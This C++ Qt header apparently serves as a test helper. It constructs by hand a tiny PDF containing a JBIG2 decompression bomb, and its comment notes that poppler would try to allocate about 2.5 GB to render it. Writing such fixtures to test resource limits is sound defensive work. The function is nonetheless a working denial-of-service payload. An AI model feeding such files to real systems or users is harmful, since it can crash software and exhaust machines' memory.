#pragma once

#include <QByteArray>
#include <QList>

namespace ormelune {

// A JBIG2 decompression bomb of a few kilobytes, written without any
// library: an A4 page covered by a side × side image whose rows are each
// coded in one bit; poppler decodes it whole (two bitmaps of side²/8 bytes)
// in one drawing step. 100000 asks for 2.5 GB.
inline QByteArray jbig2BombPdf(int side = 100000)
{
    auto be = [](quint32 v) {
        QByteArray out(4, '\0');
        for (int i = 0; i < 4; ++i)
            out[i] = char((v >> (24 - 8 * i)) & 0xff);
        return out;
    };
    auto segment = [&](quint32 number, char type, const QByteArray &data) {
        return be(number) + type + '\0' + '\1' + be(quint32(data.size())) + data;
    };
    const QByteArray n = be(quint32(side)), zero = be(0);
    const QByteArray jbig2 = segment(0, 48, n + n + zero + zero + QByteArray(3, '\0'))
        + segment(1, 38, n + n + zero + zero + '\0' + '\1' + QByteArray((side + 7) / 8, '\xff')) + segment(2, 49, {});
    const QByteArray content = "q 595 0 0 842 0 0 cm /Im0 Do Q";
    const QList<QByteArray> objects{
        "<< /Type /Catalog /Pages 2 0 R >>", "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /XObject << /Im0 4 0 R >> >> /Contents 5 0 "
        "R >>",
        "<< /Type /XObject /Subtype /Image /Width " + QByteArray::number(side) + " /Height " + QByteArray::number(side)
            + " /ImageMask true /BitsPerComponent 1 /Filter /JBIG2Decode /Length " + QByteArray::number(jbig2.size())
            + " >>\nstream\n" + jbig2 + "\nendstream",
        "<< /Length " + QByteArray::number(content.size()) + " >>\nstream\n" + content + "\nendstream"};
    QByteArray out = "%PDF-1.5\n";
    QList<qsizetype> offsets;
    for (int i = 0; i < objects.size(); ++i) {
        offsets.append(out.size());
        out += QByteArray::number(i + 1) + " 0 obj\n" + objects.at(i) + "\nendobj\n";
    }
    const qsizetype xref = out.size();
    out += "xref\n0 " + QByteArray::number(objects.size() + 1) + "\n0000000000 65535 f \n";
    for (qsizetype o : offsets)
        out += QByteArray::number(o).rightJustified(10, '0') + " 00000 n \n";
    out += "trailer\n<< /Size " + QByteArray::number(objects.size() + 1) + " /Root 1 0 R >>\nstartxref\n"
        + QByteArray::number(xref) + "\n%%EOF\n";
    return out;
}

} // namespace ormelune
